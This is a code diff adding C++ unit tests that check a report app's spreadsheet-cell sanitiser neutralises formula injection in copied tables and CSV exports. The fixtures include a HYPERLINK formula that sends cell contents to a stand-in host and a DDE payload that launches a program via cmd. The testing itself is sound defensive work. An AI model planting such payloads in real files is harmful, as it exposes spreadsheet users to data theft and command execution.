@@ -1,6 +1,7 @@
 // Copies and CSV files are written from the cell texts the rows paint.
 
 #include "report/report_snapshots.h"
+#include "screens/report/spreadsheet_cell.h"
 #include "screens/report/table/table_text.h"
 #include "screens/report/table/table_texts.h"
 
@@ -31,6 +32,61 @@ TEST(TableTextTest, CsvQuotesPerRfc4180WithBomAndCrlf) {
 
   const table::TableText empty{{QStringLiteral("日期"), QStringLiteral("排名")}, {}};
   EXPECT_EQ(empty.csv(), QByteArray("\xEF\xBB\xBF") + QStringLiteral("日期,排名\r\n").toUtf8());
+}
+
+TEST(SpreadsheetCellTest, FormulasBecomeTextAndTheProgramsNumbersStayNumbers) {
+  struct Case {
+    const char* name;
+    QString text;
+    QString expected;
+  };
+  const Case cases[] = {
+      {"hyperlink", QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")"),
+       QStringLiteral("'=HYPERLINK(\"http://x.example/?\"&A1,\"点我\")")},
+      {"at", QStringLiteral("@SUM(1+1)"), QStringLiteral("'@SUM(1+1)")},
+      {"plus formula", QStringLiteral("+1+cmd|' /C calc'!A0"), QStringLiteral("'+1+cmd|' /C calc'!A0")},
+      {"minus formula", QStringLiteral("-2+3"), QStringLiteral("'-2+3")},
+      {"tab", QStringLiteral("\t=1"), QStringLiteral("'\t=1")},
+      {"carriage return", QStringLiteral("\r=1"), QStringLiteral("'\r=1")},
+      {"full-width equals", QStringLiteral("＝1+1"), QStringLiteral("'＝1+1")},
+      {"full-width plus", QStringLiteral("＋1"), QStringLiteral("'＋1")},
+      {"full-width minus", QStringLiteral("－1"), QStringLiteral("'－1")},
+      {"full-width at", QStringLiteral("＠A1"), QStringLiteral("'＠A1")},
+      {"negative percent", QStringLiteral("-1.23%"), QStringLiteral("-1.23%")},
+      {"positive percent", QStringLiteral("+4.58%"), QStringLiteral("+4.58%")},
+      {"negative decimal", QStringLiteral("-0.50"), QStringLiteral("-0.50")},
+      {"negative integer", QStringLiteral("-3"), QStringLiteral("-3")},
+      {"no value", QStringLiteral("-"), QStringLiteral("-")},
+      {"sign without digits", QStringLiteral("-%"), QStringLiteral("'-%")},
+      {"dot without fraction", QStringLiteral("-1."), QStringLiteral("'-1.")},
+      {"exponent", QStringLiteral("-1e5"), QStringLiteral("'-1e5")},
+      {"two percent signs", QStringLiteral("+5%%"), QStringLiteral("'+5%%")},
+      {"full-width digits", QStringLiteral("-１"), QStringLiteral("'-１")},
+      {"plain name", QStringLiteral("平安银行"), QStringLiteral("平安银行")},
+      {"equals inside", QStringLiteral("a=b"), QStringLiteral("a=b")},
+      {"code", QStringLiteral("600519"), QStringLiteral("600519")},
+      {"empty", QString(), QString()},
+  };
+  for (const Case& c : cases) {
+    EXPECT_EQ(spreadsheetCell(c.text), c.expected) << c.name;
+  }
+}
+
+TEST(TableTextTest, CopiesAndCsvCarryNoLiveFormula) {
+  table::TableText table;
+  table.headings = {QStringLiteral("股票"), QStringLiteral("收益")};
+  table.rows = {{QStringLiteral("=HYPERLINK(\"http://x.example/\",\"点我\")"), QStringLiteral("-1.23%")},
+                {QStringLiteral("@SUM(1+1)"), QStringLiteral("+4.58%")}};
+  EXPECT_EQ(table.tabText(),
+            QStringLiteral("股票\t收益\n"
+                           "\"'=HYPERLINK(\"\"http://x.example/\"\",\"\"点我\"\")\"\t-1.23%\n"
+                           "'@SUM(1+1)\t+4.58%\n"));
+  EXPECT_EQ(table.rowTabText(1), QStringLiteral("股票\t收益\n'@SUM(1+1)\t+4.58%\n"));
+  EXPECT_EQ(table.csv(), QByteArray("\xEF\xBB\xBF") +
+                             QStringLiteral("股票,收益\r\n"
+                                            "\"'=HYPERLINK(\"\"http://x.example/\"\",\"\"点我\"\")\",-1.23%\r\n"
+                                            "'@SUM(1+1),+4.58%\r\n")
+                                 .toUtf8());
 }
 
 TEST(TableTextTest, TabTextQuotesOnlyFieldsThatWouldSplitACell) {
